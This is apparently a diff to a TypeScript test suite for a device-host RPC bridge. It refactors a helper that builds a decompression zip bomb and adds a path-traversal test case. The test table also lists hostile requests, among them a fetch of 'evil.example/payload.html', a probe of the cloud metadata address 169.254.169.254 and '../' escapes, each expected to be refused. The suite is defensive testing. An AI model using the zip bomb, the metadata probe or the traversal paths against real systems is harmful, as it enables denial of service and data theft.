@@ -40,6 +40,16 @@ function appCall(host: Host, service: string, method: string, args: unknown[]) {
   return send(host, { path: `${BRIDGE_PREFIX}/rpc/${service}/${method}`, headers: { 'Content-Type': 'application/json', [BRIDGE_SECRET_HEADER]: host.secret }, body: json(args) });
 }
 
+/** A zip record of `length` bytes with little-endian fields at their offsets: [offset, value, 2 or 4 bytes]. */
+function record(length: number, fields: [number, number, 2 | 4][]): Buffer {
+  const bytes = Buffer.alloc(length);
+  for (const [offset, value, size] of fields) {
+    if (size === 2) bytes.writeUInt16LE(value, offset);
+    else bytes.writeUInt32LE(value, offset);
+  }
+  return bytes;
+}
+
 /** A zip of `entries` files of `entrySize` zero bytes each, deflated: a few hundred KB that expand to hundreds of MB. */
 function zipBomb(entries: number, entrySize: number): Buffer {
   const zeros = Buffer.alloc(entrySize);
@@ -50,35 +60,15 @@ function zipBomb(entries: number, entrySize: number): Buffer {
   let offset = 0;
   for (let index = 0; index < entries; index += 1) {
     const name = Buffer.from(`zeros-${index}.bin`);
-    const local = Buffer.alloc(30);
-    local.writeUInt32LE(0x04034b50, 0);
-    local.writeUInt16LE(20, 4);
-    local.writeUInt16LE(8, 8);
-    local.writeUInt32LE(crc, 14);
-    local.writeUInt32LE(packed.length, 18);
-    local.writeUInt32LE(entrySize, 22);
-    local.writeUInt16LE(name.length, 26);
-    const central = Buffer.alloc(46);
-    central.writeUInt32LE(0x02014b50, 0);
-    central.writeUInt16LE(20, 4);
-    central.writeUInt16LE(20, 6);
-    central.writeUInt16LE(8, 10);
-    central.writeUInt32LE(crc, 16);
-    central.writeUInt32LE(packed.length, 20);
-    central.writeUInt32LE(entrySize, 24);
-    central.writeUInt16LE(name.length, 28);
-    central.writeUInt32LE(offset, 42);
+    // Version 20, deflate, the sizes, the name; the central record adds where the entry starts.
+    const local = record(30, [[0, 0x04034b50, 4], [4, 20, 2], [8, 8, 2], [14, crc, 4], [18, packed.length, 4], [22, entrySize, 4], [26, name.length, 2]]);
+    const central = record(46, [[0, 0x02014b50, 4], [4, 20, 2], [6, 20, 2], [10, 8, 2], [16, crc, 4], [20, packed.length, 4], [24, entrySize, 4], [28, name.length, 2], [42, offset, 4]]);
     locals.push(local, name, packed);
     centrals.push(central, name);
     offset += local.length + name.length + packed.length;
   }
   const directory = Buffer.concat(centrals);
-  const end = Buffer.alloc(22);
-  end.writeUInt32LE(0x06054b50, 0);
-  end.writeUInt16LE(entries, 8);
-  end.writeUInt16LE(entries, 10);
-  end.writeUInt32LE(directory.length, 12);
-  end.writeUInt32LE(offset, 16);
+  const end = record(22, [[0, 0x06054b50, 4], [8, entries, 2], [10, entries, 2], [12, directory.length, 4], [16, offset, 4]]);
   return Buffer.concat([...locals, directory, end]);
 }
 
@@ -157,6 +147,7 @@ describe('the device host refuses what does not come from its page', () => {
     ['a zip bomb', () => ({ path: rpc('zip', 'unzip'), headers: asApp(), body: json(['/Documents/bomb.zip', '/Documents/bomb']) }), 413],
     ['a download from another origin', () => ({ path: rpc('download', 'download'), headers: asApp(), body: json([{ url: 'http://evil.example/payload.html', toFile: '/Documents/payload.html' }]) }), 403],
     ['a size probe of another origin', () => ({ path: rpc('download', 'head'), headers: asApp(), body: json(['http://169.254.169.254/latest/meta-data/']) }), 403],
+    ['a database file outside its folder', () => ({ path: rpc('database', 'open'), headers: asApp(), body: json([`../../../${join(outside, 'opened.sqlite')}`]) }), 400],
     ['a file write outside the documents', () => ({ path: rpc('files', 'writeText'), headers: asApp(), body: json(['/Documents/../../escaped.txt', 'x']) }), 403],
   ];
 
